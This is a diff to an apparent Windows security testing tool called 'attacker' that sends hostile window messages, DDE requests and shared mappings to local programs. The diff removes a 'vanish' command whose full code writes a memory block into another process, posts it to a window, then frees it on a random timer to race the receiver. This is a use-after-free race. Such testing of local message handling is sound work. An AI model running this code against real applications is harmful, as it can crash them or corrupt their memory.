@@ -25,10 +25,6 @@
 //                                                 that size, with the count at offset 0 and 'x'
 //                                                 after it, and holds it (until killed, or for
 //                                                 that many seconds)
-//   attacker vanish <hwnd> <message> <wParam> <bytes> <rounds>
-//                                                 a block of that size written into the window's
-//                                                 process and posted as lParam, then freed again
-//                                                 while the receiver may be taking it, each round
 //
 // Handles and numbers are decimal (handles as the handle text: signed 32-bit).
 // More commands, each beside the others of its subsystem, live in attacks/ (attacker.h).
@@ -227,67 +223,8 @@ int Mapping(const wchar_t* name, size_t bytes, long count, long seconds) {
     return 0;
 }
 
-double Seconds() {
-    LARGE_INTEGER frequency, now;
-    QueryPerformanceFrequency(&frequency);
-    QueryPerformanceCounter(&now);
-    return static_cast<double>(now.QuadPart) / static_cast<double>(frequency.QuadPart);
-}
-
-// Each round: a block in the receiver, the notice posted, then the block freed after a
-// random wait of up to kVanishMaxMicroseconds, which sometimes falls between the receiver's
-// look at the block and its copy. It is freed only while it is still the block we made
-// (the receiver may have released it, and its own memory may take the place later).
-constexpr double kVanishMaxMicroseconds = 400;
-
-bool StillOurBlock(HANDLE process, void* block, size_t bytes) {
-    MEMORY_BASIC_INFORMATION info{};
-    if (!VirtualQueryEx(process, block, &info, sizeof info)) return false;
-    const SYSTEM_INFO system = [] {
-        SYSTEM_INFO s{};
-        GetSystemInfo(&s);
-        return s;
-    }();
-    const size_t pages = (bytes + system.dwPageSize - 1) / system.dwPageSize;
-    return info.BaseAddress == block && info.AllocationBase == block && info.State == MEM_COMMIT &&
-           info.RegionSize == pages * system.dwPageSize;
-}
-
-int Vanish(HWND target, UINT message, WPARAM wParam, size_t bytes, long rounds) {
-    DWORD processId = 0;
-    GetWindowThreadProcessId(target, &processId);
-    HANDLE process = OpenProcess(PROCESS_VM_OPERATION | PROCESS_VM_WRITE | PROCESS_QUERY_INFORMATION, FALSE, processId);
-    if (!process) {
-        std::printf("vanish: the window's process cannot be opened, error %lu\n", GetLastError());
-        return 0;
-    }
-    const std::vector<char> record(bytes, 'x');
-    long posted = 0, freedByUs = 0;
-    srand(GetTickCount());
-    for (long round = 0; round < rounds && IsWindow(target); ++round) {
-        void* block = VirtualAllocEx(process, nullptr, bytes, MEM_COMMIT, PAGE_READWRITE);
-        if (!block) break;
-        WriteProcessMemory(process, block, record.data(), bytes, nullptr);
-        if (!PostMessageW(target, message, wParam, reinterpret_cast<LPARAM>(block))) {
-            VirtualFreeEx(process, block, 0, MEM_RELEASE);
-            break;
-        }
-        ++posted;
-        const double until = Seconds() + (rand() % 1000) * kVanishMaxMicroseconds / 1e9;
-        while (Seconds() < until) {
-        }
-        if (StillOurBlock(process, block, bytes) && VirtualFreeEx(process, block, 0, MEM_RELEASE)) ++freedByUs;
-        // One notice at a time: the receiver answers once it has handled what came before.
-        DWORD_PTR result = 0;
-        SendMessageTimeoutW(target, WM_NULL, 0, 0, SMTO_ABORTIFHUNG, kSendTimeoutMilliseconds, &result);
-    }
-    CloseHandle(process);
-    std::printf("vanish: %ld notices posted, %ld blocks freed before the receiver took them\n", posted, freedByUs);
-    return 0;
-}
-
 int Usage() {
-    std::printf("usage: attacker copydata|settext|post|dde-execute|dde-wait|exhaust|mapping|vanish ...\n");
+    std::printf("usage: attacker copydata|settext|post|dde-execute|dde-wait|exhaust|mapping ...\n");
     for (auto* c = attacker::g_commands; c; c = c->next) std::printf("       attacker %ls %s\n", c->name, c->usage);
     return 2;
 }
@@ -311,9 +248,6 @@ int wmain(int argc, wchar_t** argv) {
         return DdeWait(argv[2], argv[3], argv[4], static_cast<DWORD>(ToNumber(argv[5])));
     if (command == L"mapping" && (argc == 5 || argc == 6))
         return Mapping(argv[2], ToNumber(argv[3]), ToNumber(argv[4]), argc == 6 ? ToNumber(argv[5]) : 0);
-    if (command == L"vanish" && argc == 7)
-        return Vanish(ToWindow(argv[2]), static_cast<UINT>(ToNumber(argv[3])), static_cast<WPARAM>(ToNumber(argv[4])),
-                      ToNumber(argv[5]), ToNumber(argv[6]));
     for (auto* c = attacker::g_commands; c; c = c->next)
         if (command == c->name) {
             const int code = c->run(argc - 2, argv + 2);
